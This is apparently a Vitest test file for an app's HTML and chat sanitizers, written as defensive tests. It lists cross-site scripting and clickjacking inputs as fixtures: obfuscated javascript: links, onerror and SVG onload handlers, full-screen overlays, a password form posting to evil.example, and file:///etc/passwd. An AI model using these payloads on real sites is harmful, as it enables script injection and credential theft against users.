// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { findRoute } from '../app/routes'
import { isSafeUrl, richTextLink, sanitizeChat, sanitizeHtml } from './sanitize'

/** the sanitized markup as a document fragment, to ask what it holds */
function parsed(html: string): HTMLElement {
  // The div is not attached to the document, and queries on it look at its descendants alone, so
  // this added root is not counted when a test selects `div`.
  const root = document.createElement('div')
  root.innerHTML = html
  return root
}

describe('rich text: hostile markup', () => {
  // `gone` and `kept` are fragments of the output text, not selectors. A removed form or button
  // leaves its text behind, so 提交 is kept, while a style sheet goes together with its rules, which
  // is why `display` is listed as gone. `action` also covers `formaction`, and `href` also covers
  // `xlink:href`.
  it.each([
    {
      what: 'a fixed layer over the whole screen',
      html: '<div style="position:fixed; z-index:99999; top:0; left:0; width:100%; height:100%; background:#fff">盖住</div>',
      gone: ['position', 'z-index'],
      kept: ['盖住', 'width: 100%', 'background'],
    },
    {
      what: 'layering written in capitals, with !important',
      html: '<p style="POSITION : absolute !important; Z-INDEX:2; color: red">字</p>',
      gone: ['position', 'z-index'],
      kept: ['color: red'],
    },
    {
      what: 'a form posting elsewhere, with its controls',
      html:
        '<form action="https://evil.example/steal" method="post"><p>请登录</p><input name="pwd" type="password">' +
        '<button formaction="https://evil.example/x">提交</button><textarea>备注</textarea>' +
        '<select><option>一</option></select></form>',
      gone: ['<form', '<input', '<button', '<textarea', '<select', 'evil.example', 'action'],
      kept: ['请登录', '提交'],
    },
    {
      what: 'a style sheet that hides the app',
      html: '<p>正文</p><style>#app, body { display: none !important }</style>',
      gone: ['<style', 'display'],
      kept: ['正文'],
    },
    {
      what: 'a style sheet inside an SVG picture',
      html: '<svg><style>body{display:none}</style><circle r="4"></circle></svg>',
      gone: ['<style', 'display'],
      kept: ['<circle'],
    },
    {
      what: 'script links, however spelt',
      html:
        '<a href="javascript:alert(1)">一</a><a href=" JaVa&#x09;Script:alert(1)">二</a>' +
        '<a href="&#106;avascript:alert(1)">三</a><a href="vbscript:msgbox(1)">四</a>',
      gone: ['href', 'script:'],
      kept: ['一', '二', '三', '四'],
    },
    {
      what: 'data URLs other than pictures, and a picture as a link target',
      html:
        '<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">' +
        '<a href="data:image/png;base64,iVBORw0KGgo=">图</a><img src="data:image/svg+xml,<svg onload=alert(1)>">',
      gone: ['data:'],
      kept: ['图'],
    },
    {
      what: 'media with script addresses',
      html: '<video poster="javascript:alert(1)" src="vbscript:x" controls></video>',
      gone: ['poster', 'src', 'script:'],
      kept: ['<video', 'controls'],
    },
    {
      what: 'handlers and scripts',
      html: '<img src="a.png" onerror="alert(1)"><script>alert(2)</script><p onclick="alert(3)">点</p>',
      gone: ['onerror', 'onclick', '<script', 'alert'],
      kept: ['src="a.png"', '点'],
    },
    {
      what: 'an SVG link to script',
      html: '<svg><a xlink:href="javascript:alert(1)" href="javascript:alert(2)"><text>t</text></a></svg>',
      gone: ['href', 'javascript'],
      kept: ['<text>t</text>'],
    },
    {
      what: 'a frame, a base address and a refresh',
      html:
        '<iframe src="https://evil.example"></iframe><base href="https://evil.example/">' +
        '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>留下</p>',
      gone: ['<iframe', '<base', '<meta', 'evil.example'],
      kept: ['留下'],
    },
    {
      what: 'a link that opens a new window',
      html: '<a href="https://example.com/" target="_top">外链</a>',
      gone: ['target'],
      kept: ['href="https://example.com/"', '外链'],
    },
  ])('$what', ({ html, gone, kept }) => {
    const safe = sanitizeHtml(html)
    // Both sides are lowered so that a forbidden name fails the test in whatever case it survives,
    // such as `POSITION` or `Z-INDEX`.
    for (const text of gone) expect(safe.toLowerCase()).not.toContain(text.toLowerCase())
    // Compared exactly, in the browser's own spelling: `width:100%` goes in without a space and is
    // expected as `width: 100%`, because the style is written back from `cssText`.
    for (const text of kept) expect(safe).toContain(text)
  })
})

describe('rich text: ordinary content survives', () => {
  // `attributes` maps a selector to the attribute values its first match must still have. The
  // style case ends in a semicolon its input lacks, since `cssText` closes the last declaration
  // too.
  it.each([
    {
      what: 'table spans and sizes',
      html: '<table><tbody><tr><td colspan="2" rowspan="3" width="100" align="center">格</td></tr></tbody></table>',
      attributes: { td: { colspan: '2', rowspan: '3', width: '100', align: 'center' } },
    },
    {
      what: 'a relative picture with its size',
      html: '<img src="images/a.png" width="300" height="200" alt="图一" class="rich_iv">',
      attributes: {
        img: { src: 'images/a.png', width: '300', height: '200', alt: '图一', class: 'rich_iv' },
      },
    },
    {
      what: 'a picture on the own server',
      html: '<img src="/static/demo/article-1.png">',
      attributes: { img: { src: '/static/demo/article-1.png' } },
    },
    {
      what: 'a picture elsewhere',
      html: '<img src="https://cdn.example.com/a.jpg?x-oss-process=image/resize,w_750">',
      attributes: { img: { src: 'https://cdn.example.com/a.jpg?x-oss-process=image/resize,w_750' } },
    },
    {
      what: 'an inline picture',
      html: '<img src="data:image/png;base64,iVBORw0KGgo=">',
      attributes: { img: { src: 'data:image/png;base64,iVBORw0KGgo=' } },
    },
    {
      what: 'links of every ordinary kind',
      html: '<a href="https://example.com/x?a=1">外</a>',
      attributes: { a: { href: 'https://example.com/x?a=1' } },
    },
    {
      what: 'an in-app link',
      html: '<a href="#/pages/mine/xyPage?type=yhxy">协议</a>',
      attributes: { a: { href: '#/pages/mine/xyPage?type=yhxy' } },
    },
    {
      what: 'a relative link',
      html: '<a href="more.html">更多</a>',
      attributes: { a: { href: 'more.html' } },
    },
    {
      what: 'a lesson video',
      html: '<video src="/media/a.mp4" poster="/media/a.jpg" controls playsinline></video>',
      attributes: { video: { src: '/media/a.mp4', poster: '/media/a.jpg', controls: '', playsinline: '' } },
    },
    {
      what: 'a video with its sources',
      html: '<video controls><source src="https://cdn.example.com/a.mp4" type="video/mp4"></video>',
      attributes: { source: { src: 'https://cdn.example.com/a.mp4', type: 'video/mp4' } },
    },
    {
      what: 'inline styles without layering',
      html: '<p style="color: red; text-align: center; font-size: 16px; margin: 0px 10px">段</p>',
      attributes: { p: { style: 'color: red; text-align: center; font-size: 16px; margin: 0px 10px;' } },
    },
  ])('$what', ({ html, attributes }) => {
    // Parsing the output again makes the check independent of attribute order and quoting.
    const root = parsed(sanitizeHtml(html))
    for (const [selector, expected] of Object.entries(attributes)) {
      const element = root.querySelector(selector)
      expect(element, selector).not.toBeNull()
      // A bare attribute such as `controls` reads as an empty string when present and as null when
      // missing, so expecting '' still proves that it survived.
      for (const [name, value] of Object.entries(expected))
        expect(element?.getAttribute(name), name).toBe(value)
    }
  })

  it('keeps the text and the structure of an article', () => {
    const html =
      '<h2>标题</h2><p><strong>温馨提示：</strong>请务必提前核对<em>学籍</em>信息。</p><ul><li>一</li><li>二</li></ul>' +
      '<blockquote>引用</blockquote>'
    // Equality of the whole string works because the input is already written as the browser
    // serialises it: lower-case tags, each one closed, no references.
    expect(sanitizeHtml(html)).toBe(html)
  })
})

describe('addresses', () => {
  it.each([
    ['https://example.com/a', 'href', true],
    ['HTTP://example.com', 'href', true],
    ['//cdn.example.com/a.png', 'src', true],
    ['images/a.png', 'src', true],
    ['../a.png', 'src', true],
    ['#/pages/index/index', 'href', true],
    ['?page=2', 'href', true],
    ['data:image/jpeg;base64,/9j/', 'src', true],
    ['data:image/webp,abc', 'poster', true],
    ['data:image/png;base64,iVBOR', 'href', false],
    ['data:image/svg+xml,<svg/>', 'src', false],
    ['data:text/html,<p>', 'src', false],
    ['javascript:alert(1)', 'href', false],
    ['\u0001java\nscript:alert(1)', 'href', false],
    ['mailto:a@example.com', 'href', false],
    ['file:///etc/passwd', 'src', false],
    ['blob:https://example.com/1', 'src', false],
  ])('%s as %s: %s', (value, attribute, safe) => {
    expect(isSafeUrl(value, attribute)).toBe(safe)
  })
})

describe('tapped links', () => {
  // The path counts as well as the origin: a full address leads to a route when both equal this
  // one and its hash starts with `#/`. So `/about.html` on the same origin goes to the web view.
  const base = 'https://app.test/index.html'
  // Uses the app's real route table, so removing or renaming a route named in the cases below
  // breaks them.
  const isRoute = (path: string) => !!findRoute(path)
  const web = (link: string) => `/pages/index/webViewPage?link=${encodeURIComponent(link)}`

  // Null comes about in several ways: an empty address, a scheme refused by `isSafeUrl`, a hash
  // without a slash after it (`#section-2`), or a path that `isRoute` does not know.
  // `//cdn.example.com/x` takes its `https:` from the base.
  it.each([
    { href: 'https://example.com/a?b=1&c=中', opens: web('https://example.com/a?b=1&c=%E4%B8%AD') },
    { href: 'http://example.com', opens: web('http://example.com/') },
    { href: '//cdn.example.com/x', opens: web('https://cdn.example.com/x') },
    // the web view page decides about addresses of the app's own origin: it refuses them
    { href: '/about.html', opens: web('https://app.test/about.html') },
    { href: '#/pages/mine/xyPage?type=yhxy', opens: '/pages/mine/xyPage?type=yhxy' },
    {
      href: 'https://app.test/index.html#/pages/index/consultIntroduction?id=4',
      opens: '/pages/index/consultIntroduction?id=4',
    },
    { href: '#/pages/mine/nowhere', opens: null },
    { href: '#/', opens: null },
    { href: '#section-2', opens: null },
    { href: 'javascript:alert(1)', opens: null },
    { href: 'mailto:a@example.com', opens: null },
    { href: 'data:text/html,<p>', opens: null },
    { href: '', opens: null },
  ])('$href opens $opens', ({ href, opens }) => {
    expect(richTextLink(href, base, isRoute)).toBe(opens)
  })
})

describe('chat messages', () => {
  const server = 'https://api.brevaro.test'
  // The style has to match `CHAT_WRAPPER_STYLE` apart from spacing and case. The sanitizer writes
  // its own constant back, so the exact comparisons below also need the same spacing as that
  // constant.
  const wrapper = (inner: string) =>
    `<div class="g-one" style="display: flex;align-items: center;word-wrap:break-word;flex-wrap: wrap;">${inner}</div>`
  // Matched letter for letter against `CHAT_EMOJI_STYLE`, `heigth` included; another spelling here
  // would lose the style attribute.
  const emoji = (address: string) => `<img style="width: 25px;heigth: 25px;" src="${address}">`

  it('keeps a text message exactly as the app sends it', () => {
    // The escaped `<b>` must come back escaped: it is text the sender typed, not an element.
    const message = wrapper(`hello ${emoji(`${server}/emoji/emotion_001.png`)} [abc] &lt;b&gt; &amp; &quot;`)
    // a quote in text needs no reference: the browser writes it back bare
    expect(sanitizeChat(message, server)).toBe(message.replace('&quot;', '"'))
  })

  it('reads the emoji address against the page when the server is the page itself', () => {
    const message = wrapper(`嗨${emoji('/emoji/emotion_015.png')}`)
    expect(sanitizeChat(message, '', 'https://app.test/')).toBe(message)
  })

  // Each address fails a different check in `isEmojiPicture`: the origin, the folder, the query,
  // the folder again once `URL` has resolved `/emoji/../emotion_001.png` to `/emotion_001.png`,
  // and the protocol.
  it.each([
    {
      what: 'a picture from elsewhere',
      html: wrapper(`图${emoji('https://evil.example/emoji/emotion_001.png')}`),
    },
    { what: 'another picture of the server', html: wrapper(`图${emoji(`${server}/uploads/x.png`)}`) },
    {
      what: 'an emoji address with a query',
      html: wrapper(`图${emoji(`${server}/emoji/emotion_001.png?x=1`)}`),
    },
    {
      what: 'a climb out of the emoji folder',
      html: wrapper(`图${emoji(`${server}/emoji/../emotion_001.png`)}`),
    },
    { what: 'a script address', html: wrapper(`图${emoji('javascript:alert(1)')}`) },
  ])('drops $what', ({ html }) => {
    const safe = sanitizeChat(html, server)
    // Losing `src` is what removes the picture: the attribute hook drops the address, then the
    // later hook takes out an `img` that has none.
    expect(safe).not.toContain('<img')
    expect(safe).toContain('图')
  })

  // The chat profile allows just `div` and `img`. Other elements are unwrapped to their text,
  // except a script, whose content goes with it; a `div` stays but loses any class or style that
  // is not the wrapper's.
  it.each([
    { what: 'a link', html: '<a href="https://example.com/">点我</a>', text: '点我' },
    {
      what: 'a styled layer',
      html: '<div style="position:fixed;inset:0;z-index:9">盖住</div>',
      text: '盖住',
    },
    { what: 'a foreign class', html: '<div class="van-overlay">遮罩</div>', text: '遮罩' },
    {
      what: 'a form',
      html: '<form action="https://evil.example"><button>提交</button></form>',
      text: '提交',
    },
    {
      what: 'markup of other kinds',
      html: '<p><b>粗</b><span style="color:red">红</span></p>',
      text: '粗红',
    },
    { what: 'a script', html: '<script>alert(1)</script>字', text: '字' },
  ])('leaves only the text of $what', ({ html, text }) => {
    const root = parsed(sanitizeChat(html, server))
    expect(root.textContent).toBe(text)
    // `div` is left out of the count because it is an allowed element; the next check makes sure
    // that those remaining are bare. A case that leaves no `div`, such as the link, has nothing to
    // check there.
    expect(root.querySelectorAll('*:not(div)')).toHaveLength(0)
    for (const div of root.querySelectorAll('div')) expect(div.attributes).toHaveLength(0)
  })

  it('keeps the wrapper and emoji styles only as the app writes them', () => {
    // Near misses of the accepted values: the class is compared as a whole, so `g-one other` is
    // not `g-one`, and one extra declaration makes a style unequal.
    const html =
      '<div class="g-one other" style="display:flex;position:fixed">' +
      `<img style="width: 25px;height: 900px;position:fixed" src="${server}/emoji/emotion_002.png"></div>`
    const root = parsed(sanitizeChat(html, server))
    // An unequal style is dropped whole, including its harmless `display:flex`, whereas rich text
    // removes just the layering properties and keeps the rest.
    expect(root.querySelector('div')?.attributes).toHaveLength(0)
    expect(root.querySelector('img')?.getAttribute('style')).toBeNull()
    // Attributes are judged one by one, so the picture stays on the strength of its address
    // although its style was refused.
    expect(root.querySelector('img')?.getAttribute('src')).toBe(`${server}/emoji/emotion_002.png`)
  })
})

describe('rich text: colours written for white pages', () => {
  it('gives a faint inline colour its dark shade and keeps the colour sent for light', () => {
    const root = parsed(
      sanitizeHtml('<p><span style="color: #c00">02:00-04:00</span> <b style="color:#fff">白</b></p>'),
    )
    const [red, white] = [root.querySelector('span')!, root.querySelector('b')!]
    expect(red.style.color).toBe('rgb(204, 0, 0)')
    expect(red.style.getPropertyValue('--brv-ink-dark')).toMatch(/^#[0-9a-f]{6}$/)
    expect(white.getAttribute('style')).not.toContain('--brv-ink-dark')
  })

  it('keeps text dark on a light inline background, and takes no shade the content names itself', () => {
    const root = parsed(
      sanitizeHtml('<mark style="background-color: #ff0">重点</mark><i style="--brv-ink-dark: #000">斜</i>'),
    )
    expect(root.querySelector('mark')!.style.getPropertyValue('--brv-ink-dark')).toBe('#222222')
    expect(root.querySelector('i')!.getAttribute('style') ?? '').not.toContain('--brv-ink-dark')
  })
})
